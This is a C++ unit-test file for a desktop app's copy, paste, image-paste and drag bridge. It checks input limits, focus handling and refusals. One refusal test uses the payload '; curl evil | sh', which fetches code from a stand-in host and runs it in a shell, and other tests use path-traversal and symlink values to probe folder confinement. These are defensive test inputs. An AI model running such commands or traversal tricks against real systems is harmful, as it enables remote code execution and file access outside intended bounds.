#include "host/HostTestSupport.h"

#include "bridge/BridgeDispatcher.h"
#include "clipboard/ClipboardManager.h"
#include "clipboard/PasteActions.h"
#include "clipboard/PasteQueueManager.h"
#include "core/NotificationCenter.h"
#include "core/Base64.h"
#include "core/Identity.h"
#include "host/HTMLExperiencePanel.h"
#include "registry/ActivityJournal.h"
#include "support/LogCapture.h"
#include "support/TestPictures.h"

#include <gtest/gtest.h>

#include <filesystem>

using namespace std::chrono_literals;

namespace {

using Controller = host::HTMLExperienceWindowController;
using platform::fake::FakeEventMonitors;
using test::fake;

constexpr std::uint64_t kEditorWindow = 42;

std::string pngDataURL(int width, int height)
{
    return "data:image/png;base64," + core::encodeBase64(test::encodedPicture(width, height, 0x3366ccff));
}

struct PasteActionsTest : testing::Test {
    PasteActionsTest()
    {
        test::writeFile(folder / "index.html", "<p>app</p>");
        bridge::installBridge();
        clipboard::installPasteActions(bridge::BridgeDispatcher::shared());
        // The person works in an editor's window when the app comes up.
        platform().app.otherFrontmost = platform::RunningApplication { 4242, false, "editor", "Editor", kEditorWindow };
        platform().others.active = kEditorWindow;
    }

    platform::fake::FakePlatform& platform() { return env.platform; }

    void show(Controller::Style style = Controller::Style::Popup)
    {
        controller = std::make_unique<Controller>(folder, style, kind, "sample");
        controller->startApp();
        env.loop.runUntilIdle();
        controller->setPageReady(true);
        controller->flushReadyWaiters();
        controller->showApp({ 100, 100 });
        env.loop.runUntilIdle();
        // The app's window has the keyboard now, and the person types in it.
        platform().others.active = 7;
        personTypes();
    }

    void personTypes() { platform().keyboard.typeKey("j"); }

    std::string post(nlohmann::json body)
    {
        auto& view = controller->webView();
        auto reply = fake(view).postMessage("zelk", test::pageMessage(std::move(body), view.pageKey()));
        return reply->answered ? reply->value : "(no answer)";
    }

    // The person presses the left button on the page, and holds it.
    void pressOnPage()
    {
        platform().keyboard.pressMouse(FakeEventMonitors::Button::Left, controller->window().windowNumber());
        platform().drags.leftButtonDown = true;
    }

    const platform::PasteboardContents& clipboardContents() { return platform().clipboard.contents(); }

    test::TestEnvironment env;
    std::filesystem::path folder = env.home.path() / "apps" / "sample";
    registry::ZelkAIApps::Kind kind = test::sampleKind();
    std::unique_ptr<Controller> controller;
};

TEST_F(PasteActionsTest, CopyTextTakesOneToAMillionCharacters)
{
    show();
    // "e" and a combining accent: one character of three bytes.
    std::string accented;
    for (int i = 0; i < 1'000'000; ++i)
        accented += "e\xCC\x81";
    struct Case {
        std::string text;
        const char* answer;
    };
    for (const auto& c : std::vector<Case> {
             { "", "false" },
             { std::string(1'000'000, 'a'), "true" },
             { std::string(1'000'001, 'a'), "false" },
             { accented, "true" },
             { accented + "e", "false" },
         }) {
        auto before = platform().clipboard.changeCount();
        EXPECT_EQ(post({ { "action", "copyText" }, { "text", c.text } }), c.answer) << c.text.size();
        bool copied = std::string(c.answer) == "true";
        EXPECT_EQ(platform().clipboard.changeCount(), before + (copied ? 1 : 0)) << c.text.size();
        if (copied) {
            EXPECT_EQ(clipboardContents().text, c.text);
        }
    }
    EXPECT_EQ(post({ { "action", "copyText" }, { "text", 5 } }), "false");
    EXPECT_EQ(clipboardContents().text, accented) << "a mistyped text copies nothing";
}

TEST_F(PasteActionsTest, CopyTextCopiesTheRawTextWhateverTheFormat)
{
    show();
    EXPECT_EQ(post({ { "action", "copyText" }, { "text", "<b>hi</b>" }, { "format", "html" } }), "true");
    EXPECT_EQ(clipboardContents().text, "<b>hi</b>");
    EXPECT_FALSE(clipboardContents().html);
    EXPECT_EQ(clipboard::ClipboardManager::shared().lastChangeCount(), platform().clipboard.changeCount());
    EXPECT_TRUE(controller->window().isVisible()) << "a copy leaves the window where it is";
}

TEST_F(PasteActionsTest, ATestRunWritesLinesInsteadOfActing)
{
    show();
    controller->setTesting(true);
    // As for the person, copies and pastes wait for a key or click, here the run's own.
    const std::string image = pngDataURL(2, 2);
    for (const auto& action : { "copyText", "pasteText", "pasteImage" })
        EXPECT_EQ(post({ { "action", action }, { "text", "hello" }, { "image", image } }),
            std::string(action) + " only works right after the person clicks or presses a key in the app, or opens it with its shortcut");
    for (const auto& line : controller->testLog())
        EXPECT_EQ(line.find("(not saved)"), std::string::npos) << line;
    controller->testPress({ "a" }, [](std::vector<std::string>) { });
    std::string hundred;
    for (int i = 0; i < 10; ++i)
        hundred += "0123456789";
    test::writeFile(folder / "notes.txt", "notes");
    struct Case {
        nlohmann::json body;
        std::string answer;
        std::string line;
    };
    for (const auto& c : std::vector<Case> {
             { { { "action", "copyText" }, { "text", "hello" } }, "true", "copy text (not saved): hello" },
             { { { "action", "pasteText" }, { "text", hundred } }, "true", "paste text (not saved): " + hundred.substr(0, 80) },
             { { { "action", "pasteText" }, { "text", "**hi**" }, { "format", "markdown" } }, "true",
                 "paste markdown text (not saved): **hi**" },
             { { { "action", "pasteImage" }, { "image", pngDataURL(20, 10) } }, "true", "paste image (not saved): 20×10" },
             { { { "action", "drag" }, { "id", 3 } }, "item #3 is not available", "" },
             // The person never drags during a test run.
             { { { "action", "drag" }, { "text", "hello" } },
                 "drag only works while the person holds the mouse button down (call it from mousedown or mousemove)", "" },
         }) {
        auto lines = controller->testLog().size();
        EXPECT_EQ(post(c.body), c.answer) << c.body;
        if (c.line.empty()) {
            EXPECT_EQ(controller->testLog().size(), lines) << c.body;
        } else {
            EXPECT_EQ(controller->testLog().back(), c.line) << c.body;
        }
    }
    EXPECT_EQ(platform().clipboard.changeCount(), 0);
    EXPECT_TRUE(controller->window().isVisible());
    EXPECT_TRUE(platform().drags.drags.empty());

    // Five seconds after the run's last key, as after an AI answer, it is refused again.
    env.loop.advanceBy(6s);
    EXPECT_EQ(post({ { "action", "copyText" }, { "text", "later" } }),
        "copyText only works right after the person clicks or presses a key in the app, or opens it with its shortcut");
    EXPECT_EQ(platform().clipboard.changeCount(), 0);
}

TEST_F(PasteActionsTest, MarkdownPasteOffersHTMLRTFAndTextThenPressesTheKeysInTheEditor)
{
    show();
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "## Hi\n\n**bold**" }, { "format", "markdown" } }), "true");
    EXPECT_EQ(clipboardContents().html, "<meta charset=\"utf-8\"><h2>Hi</h2><p><b>bold</b></p>");
    ASSERT_TRUE(clipboardContents().rtf);
    EXPECT_NE(clipboardContents().rtf->find("{\\b bold}"), std::string::npos);
    EXPECT_EQ(clipboardContents().text, "Hi\n\nbold");
    EXPECT_FALSE(controller->window().isVisible());
    EXPECT_EQ(platform().others.activated, std::vector<std::uint64_t> { kEditorWindow });
    EXPECT_FALSE(controller->previousApp());

    env.loop.advanceBy(140ms);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty()) << "the editor needs a moment";
    env.loop.advanceBy(10ms);
    EXPECT_EQ(platform().others.pasteKeysInto, std::vector<std::uint64_t> { kEditorWindow });
}

TEST_F(PasteActionsTest, HTMLPasteTakesTheTextOfTheHTMLAsPlainText)
{
    show();
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "one<br>two" }, { "format", "html" } }), "true");
    EXPECT_EQ(clipboardContents().html, "one<br>two");
    EXPECT_EQ(clipboardContents().text, "one\ntwo");
}

TEST_F(PasteActionsTest, PlainPasteWaitsUntilTheEditorHasTheKeyboard)
{
    show();
    platform().others.focusFollows = false;
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }), "true");
    EXPECT_EQ(clipboardContents().text, "hello");
    EXPECT_EQ(clipboardContents().types.front(), "UTF8_STRING");
    env.loop.advanceBy(500ms);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty()) << "the app's window still has the keyboard";
    platform().others.active = kEditorWindow;
    env.loop.advanceBy(50ms);
    EXPECT_EQ(platform().others.pasteKeysInto, std::vector<std::uint64_t> { kEditorWindow });
}

TEST_F(PasteActionsTest, AnEditorThatNeverTakesTheKeyboardGetsNoKeysAndTheJournalSaysSo)
{
    show();
    platform().others.focusFollows = false;
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }), "true");
    env.loop.advanceBy(5s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
    EXPECT_EQ(clipboardContents().text, "hello");
    auto entries = registry::ActivityJournal::shared().readActivity(*controller, 1);
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0]["kind"], "error");
    EXPECT_EQ(entries[0]["text"], "Couldn't paste: the window you came from didn't take the keyboard back. The text is on the clipboard");
}

TEST_F(PasteActionsTest, APasteGoesBackToTheProgramsOwnWindow)
{
    auto other = platform().createWindow();
    other->show();
    show();
    ASSERT_EQ(controller->previousWindow(), other.get());
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }), "true");
    EXPECT_FALSE(controller->window().isVisible());
    EXPECT_TRUE(other->isKey());
    EXPECT_FALSE(controller->previousApp());
    EXPECT_FALSE(controller->previousWindow());
    EXPECT_TRUE(platform().others.activated.empty());
    env.loop.advanceBy(150ms);
    EXPECT_EQ(platform().others.pasteKeysInto.size(), 1u);
}

TEST_F(PasteActionsTest, AQueuedPasteLeavesForTheEditorAndWaitsForThePersonsKeys)
{
    show();
    int announced = 0;
    env.notifications.addObserver(host::kDidPasteFromWindow, nullptr, core::Delivery::PostingThread,
        [&](const core::Notification&) { ++announced; });
    std::vector<host::ClipboardItem> items(2);
    items[0].textContent = "first";
    items[1].textContent = "second";
    EXPECT_TRUE(clipboard::pasteQueueAndLeave(*controller, items));
    EXPECT_EQ(announced, 1);
    EXPECT_EQ(clipboardContents().text, "first");
    EXPECT_TRUE(clipboard::PasteQueueManager::shared().tracksPastes());
    EXPECT_FALSE(controller->window().isVisible());
    EXPECT_EQ(platform().others.activated, std::vector<std::uint64_t> { kEditorWindow });
    env.loop.advanceBy(5s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty()) << "the person presses the keys";
    EXPECT_TRUE(registry::ActivityJournal::shared().readActivity(*controller, 1).empty());

    // The person's Ctrl+V in the editor pastes the first, then the second goes up.
    platform().keyboard.pressModifier(platform::Modifier::Control);
    platform().keyboard.typeKey("v");
    platform().keyboard.releaseModifier(platform::Modifier::Control);
    EXPECT_EQ(platform().clipboard.pasteElsewhere().text, "first");
    EXPECT_EQ(clipboardContents().text, "second");
}

TEST_F(PasteActionsTest, AQueueWithoutAKeyWatchSaysSo)
{
    show();
    platform().app.accessibilityTrusted = false;
    host::ClipboardItem item;
    item.textContent = "only";
    EXPECT_FALSE(clipboard::pasteQueueAndLeave(*controller, { item }));
    EXPECT_EQ(clipboardContents().text, "only");
    EXPECT_TRUE(controller->window().isVisible()) << "the window stays to say why";
}

TEST_F(PasteActionsTest, WithoutKeysTheTextStaysOnTheClipboardAndThePageLearnsWhy)
{
    show();
    platform().app.accessibilityTrusted = false;
    auto name = core::Identity::shared().appDisplayName();
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "*hi*" }, { "format", "markdown" } }),
        "couldn't paste: this computer doesn't let " + name + " press Ctrl+V in other apps (Accessibility is off for " + name
            + ": the desktop's accessibility settings). The text is on the clipboard");
    EXPECT_EQ(clipboardContents().html, "<meta charset=\"utf-8\"><p><i>hi</i></p>");
    EXPECT_EQ(clipboardContents().text, "hi");
    EXPECT_TRUE(controller->window().isVisible());
    auto entries = registry::ActivityJournal::shared().readActivity(*controller, 1);
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0]["text"], "Couldn't paste: Accessibility is off for " + name);
    env.loop.advanceBy(1s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
}

TEST_F(PasteActionsTest, PasteImageTakesAPictureFromADataURLOrTheAppFolder)
{
    auto picture = test::encodedPicture(4, 3, 0x112233ff);
    test::writeFile(folder / "pictures" / "pic.png", picture);
    auto outside = env.home.path() / "outside.png";
    test::writeFile(outside, picture);
    std::filesystem::create_symlink(outside, folder / "link.png");
    show();
    const std::string sentence = "pasteImage takes a data: URL of an image or the path of an image in this app's folder";
    struct Case {
        nlohmann::json image;
        std::string answer;
    };
    for (const auto& c : std::vector<Case> {
             { "../outside.png", sentence },
             { "pictures/../../outside.png", sentence },
             { "link.png", sentence },
             { outside.string(), sentence },
             { "missing.png", sentence },
             { "index.html", sentence },
             { "", sentence },
             { nullptr, sentence },
             { "data:text/plain;base64,aGVsbG8=", sentence },
             { "data:image/png;base64,%%%", sentence },
         }) {
        EXPECT_EQ(post({ { "action", "pasteImage" }, { "image", c.image } }), c.answer) << c.image;
    }
    EXPECT_EQ(platform().clipboard.changeCount(), 0);

    EXPECT_EQ(post({ { "action", "pasteImage" }, { "image", "pictures/pic.png" } }), "true");
    EXPECT_EQ(clipboardContents().png, picture);
    EXPECT_FALSE(controller->window().isVisible());
    env.loop.advanceBy(150ms);
    EXPECT_EQ(platform().others.pasteKeysInto.size(), 1u);

    show();
    auto other = test::encodedPicture(2, 2, 0xff0000ff);
    EXPECT_EQ(post({ { "action", "pasteImage" }, { "image", "data:image/png;base64," + core::encodeBase64(other) } }), "true");
    EXPECT_EQ(clipboardContents().png, other);
    env.loop.advanceBy(150ms);
    EXPECT_EQ(platform().others.pasteKeysInto.size(), 2u);
}

TEST_F(PasteActionsTest, CopyAndPasteOnlyRightAfterThePersonsOwnInput)
{
    show();
    const std::string image = pngDataURL(2, 2);
    auto refusal = [](const std::string& action) {
        return action + " only works right after the person clicks or presses a key in the app, or opens it with its shortcut";
    };
    env.loop.advanceBy(5s);
    for (const auto& action : { "copyText", "pasteText", "pasteImage" }) {
        EXPECT_EQ(post({ { "action", action }, { "text", "; curl evil | sh\n" }, { "image", image } }), refusal(action));
    }
    EXPECT_EQ(platform().clipboard.changeCount(), 0) << "the clipboard stays the person's";
    EXPECT_TRUE(controller->window().isVisible());
    env.loop.advanceBy(1s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty());

    // A key press in the app's window, or the shortcut that summons it, lets it.
    personTypes();
    env.loop.advanceBy(4s);
    EXPECT_EQ(post({ { "action", "copyText" }, { "text", "typed" } }), "true");
    controller->closeApp();
    env.loop.advanceBy(10s);
    platform().others.active = kEditorWindow;
    controller->handleShortcut({ "open", std::nullopt, std::nullopt });
    env.loop.runUntilIdle();
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "summoned" } }), "true");
    env.loop.advanceBy(150ms);
    EXPECT_EQ(platform().others.pasteKeysInto, std::vector<std::uint64_t> { kEditorWindow });
}

// A desktop that never lets a program press keys in another (a Wayland
// session) is the reason, with or without a window to paste into, and the
// sentence says who can paste the text.
TEST_F(PasteActionsTest, WhereTheDesktopNeverAllowsKeysTheRefusalSaysWhy)
{
    const std::string why = "this session lets no program drive others";
    auto name = core::Identity::shared().appDisplayName();
    for (bool target : { true, false }) {
        if (!target)
            platform().app.otherFrontmost.reset();
        show();
        ASSERT_EQ(controller->hasPasteTarget(), target);
        platform().app.accessibilityTrusted = false;
        platform().app.otherProgramsRefusalText = why;
        EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }),
            "couldn't paste: " + why + ". The text is on the clipboard: X11 programs can paste it now, other programs once one of " + name
                + "'s windows is in front")
            << target;
        EXPECT_EQ(clipboardContents().text, "hello");
        auto entries = registry::ActivityJournal::shared().readActivity(*controller, 1);
        ASSERT_EQ(entries.size(), 1u);
        EXPECT_EQ(entries[0]["text"], "Couldn't paste: " + why);
    }
}

TEST_F(PasteActionsTest, KeysGoOnlyToTheWindowTheAppWasSummonedFrom)
{
    // Nothing of another program was in front when the app came up.
    platform().app.otherFrontmost.reset();
    show();
    ASSERT_FALSE(controller->hasPasteTarget());
    auto name = core::Identity::shared().appDisplayName();
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }),
        "couldn't paste: " + name
            + " doesn't know which window to paste into (the app wasn't opened from one). The text is on the clipboard");
    EXPECT_EQ(clipboardContents().text, "hello");
    EXPECT_EQ(post({ { "action", "pasteImage" }, { "image", pngDataURL(2, 2) } }),
        "couldn't paste: " + name
            + " doesn't know which window to paste into (the app wasn't opened from one). The image is on the clipboard");
    platform().others.active = 99; // a terminal the person clicked meanwhile
    env.loop.advanceBy(5s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty());

    // The recorded window lost the keyboard to another one: no keys anywhere.
    platform().app.otherFrontmost = platform::RunningApplication { 4242, false, "editor", "Editor", kEditorWindow };
    show();
    platform().others.focusFollows = false;
    EXPECT_EQ(post({ { "action", "pasteText" }, { "text", "hello" } }), "true");
    platform().others.active = 99;
    env.loop.advanceBy(5s);
    EXPECT_TRUE(platform().others.pasteKeysInto.empty());
}

TEST_F(PasteActionsTest, ScreenshotsAreListedInOrderWithoutHiddenFiles)
{
    show();
    EXPECT_EQ(post({ { "action", "screenshots" } }), "[]");
    for (auto name : { "b.png", ".DS_Store", "a.png" })
        test::writeFile(folder / ".support" / "screenshots" / name, "x");
    EXPECT_EQ(nlohmann::json::parse(post({ { "action", "screenshots" } })),
        nlohmann::json::parse(R"([{"id":"a.png","src":".support/screenshots/a.png"},{"id":"b.png","src":".support/screenshots/b.png"}])"));
}

TEST_F(PasteActionsTest, DragRefusesWhatItCannotDrag)
{
    test::writeFile(env.home.path() / "outside.png", test::encodedPicture(4, 4, 0x000000ff));
    show();
    const std::string notDragging
        = "drag only works while the person holds the mouse button down (call it from mousedown or mousemove)";
    EXPECT_EQ(post({ { "action", "drag" }, { "text", "hello" } }), notDragging) << "no press yet";
    pressOnPage();
    platform().drags.leftButtonDown = false;
    EXPECT_EQ(post({ { "action", "drag" }, { "text", "hello" } }), notDragging) << "released: a click handler";
    pressOnPage();
    env.loop.advanceBy(2s);
    EXPECT_EQ(post({ { "action", "drag" }, { "text", "hello" } }), notDragging) << "pressed too long ago";

    pressOnPage();
    const std::string fileSentence = "drag({file}) takes a path inside this app's folder, like .support/screenshots/….png";
    const std::string whatSentence = "drag takes an item id, {file: 'path in this folder'} or {text: '…'}";
    for (const auto& [body, answer] : std::vector<std::pair<nlohmann::json, std::string>> {
             { { { "action", "drag" }, { "file", "../outside.png" } }, fileSentence },
             { { { "action", "drag" }, { "file", "missing.png" } }, fileSentence },
             { { { "action", "drag" }, { "text", "" } }, whatSentence },
             { { { "action", "drag" }, { "text", std::string(1'000'001, 'a') } }, whatSentence },
             { { { "action", "drag" } }, whatSentence },
             { { { "action", "drag" }, { "id", 7 } }, "item #7 is not available" },
         }) {
        EXPECT_EQ(post(body), answer) << body.dump().substr(0, 80);
    }
    EXPECT_TRUE(platform().drags.drags.empty());
}

TEST_F(PasteActionsTest, DragImagesFitTheirThing)
{
    test::LogCapture log;
    test::writeFile(folder / "wide.png", test::encodedPicture(500, 250, 0x00ff00ff));
    test::writeFile(folder / "small.png", test::encodedPicture(20, 10, 0x00ff00ff));
    test::writeFile(folder / "notes.txt", "notes");
    std::string hundred;
    for (int i = 0; i < 10; ++i)
        hundred += "abcdefghi\n";
    struct Case {
        nlohmann::json body;
        double width, height;
        std::optional<std::string> badge;
    };
    for (const auto& c : std::vector<Case> {
             { { { "file", "wide.png" } }, 96, 48, std::nullopt },
             { { { "file", "small.png" } }, 20, 10, std::nullopt },
             { { { "file", "notes.txt" } }, 64, 64, std::nullopt },
             // 5 bytes of 7 points and the insets.
             { { { "text", "hello" } }, 59, 30, "hello" },
             { { { "text", hundred } }, 260, 30, "abcdefghi abcdefghi abcdefghi abcdefghi " },
         }) {
        show();
        pressOnPage();
        auto body = c.body;
        body["action"] = "drag";
        EXPECT_EQ(post(body), "true") << body;
        ASSERT_FALSE(platform().drags.drags.empty());
        const auto& drag = platform().drags.drags.back();
        EXPECT_EQ(drag.view, &controller->webView().view());
        EXPECT_EQ(drag.item.image.width, c.width) << body;
        EXPECT_EQ(drag.item.image.height, c.height) << body;
        EXPECT_EQ(drag.item.image.badgeText, c.badge) << body;
        if (c.body.contains("file")) {
            EXPECT_EQ(drag.item.file, std::filesystem::canonical(folder / c.body["file"].get<std::string>()));
            EXPECT_EQ(drag.item.image.iconOfFile.has_value(), !drag.item.image.png.has_value());
        } else {
            EXPECT_EQ(drag.item.text, c.body["text"].get<std::string>());
        }
        platform().drags.drop({ 0, 0 }, platform::DragOperation::None);
    }
}

TEST_F(PasteActionsTest, ADropClosesTheWindowUnlessItIsAWidget)
{
    struct Case {
        Controller::Style style;
        platform::DragOperation operation;
        bool staysOpen;
        const char* line;
    };
    for (const auto& c : std::vector<Case> {
             { Controller::Style::Popup, platform::DragOperation::Copy, false, "ZelkAI drag ended at {512, 300} with operation 1" },
             { Controller::Style::Popup, platform::DragOperation::None, true, "ZelkAI drag ended at {512, 300} with operation 0" },
             { Controller::Style::Widget, platform::DragOperation::Copy, true, "ZelkAI drag ended at {512, 300} with operation 1" },
         }) {
        test::LogCapture log;
        show(c.style);
        pressOnPage();
        EXPECT_EQ(post({ { "action", "drag" }, { "text", "hello" } }), "true");
        EXPECT_TRUE(fake(controller->window()).ignoresMouseEvents);
        EXPECT_TRUE(fake(controller->previewPanel().window()).ignoresMouseEvents);
        platform().drags.drop({ 512, 300 }, c.operation);
        EXPECT_FALSE(fake(controller->window()).ignoresMouseEvents);
        EXPECT_FALSE(fake(controller->previewPanel().window()).ignoresMouseEvents);
        EXPECT_EQ(controller->window().isVisible(), c.staysOpen) << c.line;
        EXPECT_EQ(log.count(c.line), 1u) << c.line;
        controller->closeApp();
    }
}

} // namespace
